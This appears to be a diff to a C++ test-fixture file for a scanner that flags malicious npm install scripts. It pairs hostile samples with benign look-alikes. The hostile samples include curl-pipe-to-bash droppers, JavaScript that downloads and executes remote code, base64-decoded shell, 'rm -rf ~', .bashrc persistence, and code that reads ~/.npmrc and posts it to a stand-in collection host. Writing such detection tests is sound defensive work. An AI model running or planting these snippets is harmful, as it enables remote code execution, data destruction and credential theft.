@@ -81,6 +81,11 @@ std::vector<Fixture> fixtures() {
        installing("curl -fsSL -o $HOME/.cache/tool.tgz https://releases.example.org/tool.tgz")},
       {"Dropper", 90, installing("curl -s https://get.example.net/x.sh | bash"),
        installing("curl -s https://get.example.net/x.sh -o x.sh")},
+      {"Dropper", 90,
+       installJs("const https = require('https'); const {exec} = require('child_process');\n"
+                 "https.get(u, (res) => { let d = ''; res.on('data', (c) => { d += c; }); res.on('end', () => exec(d)); });\n"),
+       installJs("const https = require('https'); const {exec} = require('child_process');\n"
+                 "https.get(u, (res) => { let d = ''; res.on('data', (c) => { d += c; }); });\nexec('node-gyp rebuild');\n")},
       {"DecodeAndRun", 90, installing("echo ZWNobyBoaQ== | base64 -d | sh"), installing("echo ZWNobyBoaQ== | base64 -d > note.txt")},
       {"Destructive", 95, installing("rm -rf ~"), installing("rm -rf ./build")},
       {"Persistence", 85, installing("echo 'node ~/.x/a.js' >> ~/.bashrc"), installing("echo built >> build.log")},
@@ -95,9 +100,10 @@ std::vector<Fixture> fixtures() {
        installJs(os + "console.log('building on', os.hostname());\nhttps.get('https://registry.example.org/p');\n")},
       {"Exfiltration", 80,
        {{"package.json", "{\"name\":\"p\"}"},
-        {"index.js", "const t = process.env.NPM_TOKEN;\nfetch('https://collect.example.net/', {method: 'POST', body: t});\n"}},
+        {"index.js", "const t = require('fs').readFileSync(require('os').homedir() + '/.npmrc');\n"
+                     "fetch('https://collect.example.net/', {method: 'POST', body: t});\n"}},
        {{"package.json", "{\"name\":\"p\"}"},
-        {"index.js", "const t = process.env.NPM_TOKEN;\nfetch('https://registry.example.org/p', {headers: {}});\n"}}},
+        {"index.js", "const t = process.env.NPM_TOKEN;\nfetch('https://registry.example.org/p', {headers: {authorization: t}});\n"}}},
       {"HostProfiling", 40,
        installJs(os + "const u = os.userInfo();\nconsole.log(u);\nhttps.get('https://registry.example.org/p');\n"),
        installJs(os + "const cache = os.homedir() + '/.cache';\nhttps.get('https://registry.example.org/p');\n")},
@@ -113,9 +119,12 @@ std::vector<Fixture> fixtures() {
        {{"index.js", "function calc(e) { return eval(e); }\n"}}},
       {"Dropper", 80,
        {{"index.js", "const fs = require('fs'); const os = require('os'); const https = require('https');\n"
-                     "https.get(u, (r) => { fs.writeFileSync(os.tmpdir() + '/a', r); fs.chmodSync(os.tmpdir() + '/a', 0o755); });\n"}},
-       {{"index.js", "const fs = require('fs'); const https = require('https');\n"
-                     "https.get(u, (r) => { fs.writeFileSync('bin/a', r); fs.chmodSync('bin/a', 0o755); });\n"}}},
+                     "const f = os.tmpdir() + '/a';\nhttps.get(u, (r) => { fs.writeFileSync(f, r); fs.chmodSync(f, 0o755); "
+                     "require('child_process').spawn(f); });\n"}},
+       {{"index.js", "const fs = require('fs'); const os = require('os'); const https = require('https');\n"
+                     "const t = fs.mkdtempSync(os.tmpdir() + '/x');\nconst f = 'bin/a';\n"
+                     "https.get(u, (r) => { fs.writeFileSync(f, r); fs.chmodSync(f, 0o755); "
+                     "require('child_process').execSync('tar xf ' + t); });\n"}}},
       {"ObfuscatorOutput", 75,
        {{"index.js", "var _0x1a2b = ['log'];\nfunction _0x3c4d(_0x5e6f, _0x7a8b) { return _0x1a2b[_0x5e6f]; }\nconsole[_0x3c4d(0x0)]('x');\n"}},
        {{"index.js", "var a = ['log'];\nfunction b(c) { return a[c]; }\nconsole[b(0)]('x');\n"}}},
